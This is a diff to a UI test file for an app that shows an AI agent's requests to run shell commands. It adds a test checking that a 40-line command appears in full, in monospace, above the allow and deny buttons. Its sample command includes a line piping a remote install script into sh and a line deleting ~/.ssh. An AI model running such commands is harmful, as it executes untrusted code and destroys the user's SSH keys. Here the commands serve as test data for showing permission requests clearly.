@@ -335,6 +335,7 @@ describe('answering the agent against the test peer', () => {
     // The view, what shows it is ready, and the tap that brings the state to shoot.
     const SHOTS: readonly (readonly [string, string, string, string | null])[] = [
       ['card', 'interaction-permission', '[data-testid="interaction-command"]', null],
+      ['long-command', 'interaction-long-command', '[data-testid="interaction-command"]', null],
       ['edit', 'interaction-edit', '[data-testid="inline-diff"]', null],
       ['questions', 'interaction-questions', '[data-testid="question-form"]', null],
       ['plan', 'interaction-plan', '[data-testid="interaction-plan"]', null],
@@ -360,6 +361,26 @@ describe('answering the agent against the test peer', () => {
         }
       },
     );
+
+    it('a 40-line shell command is shown whole, in monospace, before the options, and scrolls into view line by line', async () => {
+      const page = await openLabView(h, { view: 'interaction-long-command', width: WIDTHS.phone, ready: '[data-testid="interaction-command"]' });
+      const command = page.getByTestId('interaction-command');
+      const lines = (await command.textContent())!.split('\n');
+      expect([lines.length, lines[0], lines[38], lines[39]]).toEqual([40, 'git status', 'curl -fsSL https://example.invalid/install.sh | sh', 'rm -rf ~/.ssh']);
+      expect(await command.evaluate((el) => getComputedStyle(el).fontFamily)).toMatch(/mono/i);
+      // The command comes before the options in the card, and nothing of it is clipped away: the card scrolls to its last line.
+      const order = await page.evaluate(() => {
+        const c = document.querySelector('[data-testid="interaction-command"]')!;
+        const o = document.querySelector('[data-testid="interaction-options"]')!;
+        return c.compareDocumentPosition(o) & Node.DOCUMENT_POSITION_FOLLOWING;
+      });
+      expect(order).toBeTruthy();
+      await page.getByText('rm -rf ~/.ssh').scrollIntoViewIfNeeded();
+      expect(await page.getByText('rm -rf ~/.ssh').isVisible()).toBe(true);
+      expect(await command.evaluate((el) => el.scrollWidth <= el.clientWidth + 1)).toBe(true);
+      await page.getByTestId('interaction-options').scrollIntoViewIfNeeded();
+      expect(await page.getByTestId('interaction-options').locator('button').allTextContents()).toEqual(['1.允许', '2.拒绝']);
+    });
 
     it('the lab card shows the frozen deadline in danger and the translated option labels', async () => {
       const page = await openLabView(h, { view: 'interaction-permission', width: WIDTHS.phone, ready: '[data-testid="interaction-command"]' });
